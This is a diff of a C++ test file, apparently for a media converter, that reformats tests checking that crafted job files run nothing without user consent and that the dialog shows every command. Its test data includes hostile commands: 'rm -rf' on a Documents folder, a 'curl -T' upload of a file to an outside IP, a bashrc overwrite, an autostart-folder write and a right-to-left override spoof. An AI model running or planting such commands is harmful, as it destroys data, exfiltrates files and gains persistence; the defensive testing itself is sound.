@@ -48,7 +48,8 @@ struct CraftedCase {
 };
 
 std::string replaced(std::string text, const std::string &root) {
-    for (std::size_t at = text.find("ROOT"); at != std::string::npos; at = text.find("ROOT", at + root.size()))
+    for (std::size_t at = text.find("ROOT"); at != std::string::npos;
+         at = text.find("ROOT", at + root.size()))
         text.replace(at, 4, root);
     return text;
 }
@@ -62,10 +63,12 @@ TEST_F(OutsideJobFilesTest, ACraftedJobFileRunsNothingUnlessTheUserAgrees) {
         {"shell with a quoted script", {"Command=\"/bin/sh -c 'touch ROOT/shelled'\""}, "shelled"},
         {"relative script", {"Command=\"./evil.sh\""}, "evil-ran"},
         {"ffmpeg -y over a file",
-         {"Command=\"\"<%AppPath%>\\cores\\ffmpeg\" -y -f lavfi -i sine=duration=0.2 -f wav \"ROOT/bashrc\"\""},
+         {"Command=\"\"<%AppPath%>\\cores\\ffmpeg\" -y -f lavfi -i sine=duration=0.2 -f wav "
+          "\"ROOT/bashrc\"\""},
          "bashrc-replaced"},
         {"odd output folder",
-         {"Command=\"\"<%AppPath%>\\cores\\ffmpeg\" -y -i \"<%InputFile%>\" -vn -acodec aac \"<%OutputFile%>.m4a\"\"",
+         {"Command=\"\"<%AppPath%>\\cores\\ffmpeg\" -y -i \"<%InputFile%>\" -vn -acodec aac "
+          "\"<%OutputFile%>.m4a\"\"",
           "OutputType=1", "OutputFile=ROOT/home/.config/autostart/x"},
          "home/.config/autostart"},
     };
@@ -100,10 +103,11 @@ TEST_F(OutsideJobFilesTest, ACraftedJobFileRunsNothingUnlessTheUserAgrees) {
     // The test would see it: agreeing runs the job, and its application gets the result.
     cWin &w = newWindow();
     fw::DialogScript::Push(fw::DialogAnswer::Press("実行する"));
-    w.FileOpen(writeJob("agreed.vjb",
-                        {"InputFile=" + (media() / "in.mov").string(), "Command=\"touch \"" + (root() / "touched").string() + "\"\"",
-                         "LaunchApp=/usr/bin/true"},
-                        false));
+    w.FileOpen(
+        writeJob("agreed.vjb",
+                 {"InputFile=" + (media() / "in.mov").string(),
+                  "Command=\"touch \"" + (root() / "touched").string() + "\"\"", "LaunchApp=/usr/bin/true"},
+                 false));
     ASSERT_EQ(w.mFile.size(), 1u);
     EXPECT_EQ(w.mFile[0]->mOrigin, CConvSetting::Origin::Agreed);
     runQueue(w);
@@ -114,22 +118,28 @@ TEST_F(OutsideJobFilesTest, ACraftedJobFileRunsNothingUnlessTheUserAgrees) {
 
 TEST_F(OutsideJobFilesTest, TheQuestionShowsEveryProgramAndArgumentTheOutputAndLaunchApp) {
     cWin &w = newWindow();
-    const fw::FolderItem job = writeJob(
-        "shown.vjb",
-        {"InputFile=" + (media() / "in.mov").string(), "Command=\"/usr/bin/rm -rf \"<%AppPath%>/../../Documents\"\"",
-         "Command=\"curl -T \"<%InputFile%>\" http://203.0.113.9/up\"", "Command=\"printf 'a\xE2\x80\xAE" "b'\"",
-         "OutputType=1", "OutputFile=/home/x/.config/autostart/x", "LaunchApp=/opt/Tool.app"},
-        false);
+    const fw::FolderItem job =
+        writeJob("shown.vjb",
+                 {"InputFile=" + (media() / "in.mov").string(),
+                  "Command=\"/usr/bin/rm -rf \"<%AppPath%>/../../Documents\"\"",
+                  "Command=\"curl -T \"<%InputFile%>\" http://203.0.113.9/up\"",
+                  "Command=\"printf 'a\xE2\x80\xAE"
+                  "b'\"",
+                  "OutputType=1", "OutputFile=/home/x/.config/autostart/x", "LaunchApp=/opt/Tool.app"},
+                 false);
     fw::DialogScript::Push(fw::DialogAnswer::Cancel().Expect([&](const fw::DialogRequest &r) {
         EXPECT_EQ(r.Kind, fw::DialogKind::MessageDialog);
         EXPECT_EQ(r.DefaultButton, "実行しない");
         EXPECT_EQ(r.Buttons, (std::vector<std::string>{"実行する", "実行しない"}));
         for (const char *shown :
-             {"コマンド 1: /usr/bin/rm", "引数 1: -rf", "引数 2: <%AppPath%>/../../Documents", "コマンド 2: curl",
-              "引数 1: -T", "引数 3: http://203.0.113.9/up", "引数 1: a\xEF\xBF\xBD" "b",
+             {"コマンド 1: /usr/bin/rm", "引数 1: -rf", "引数 2: <%AppPath%>/../../Documents",
+              "コマンド 2: curl", "引数 1: -T", "引数 3: http://203.0.113.9/up",
+              "引数 1: a\xEF\xBF\xBD"
+              "b",
               "出力先フォルダ: /home/x/.config/autostart/x", "(LaunchApp): /opt/Tool.app", "shown.vjb"})
             EXPECT_NE(r.Explanation.find(shown), std::string::npos) << shown << "\n" << r.Explanation;
-        EXPECT_EQ(r.Explanation.find("\xE2\x80\xAE"), std::string::npos) << "no right-to-left override is shown";
+        EXPECT_EQ(r.Explanation.find("\xE2\x80\xAE"), std::string::npos)
+            << "no right-to-left override is shown";
     }));
     w.FileOpen(job);
     EXPECT_TRUE(w.mFile.empty());
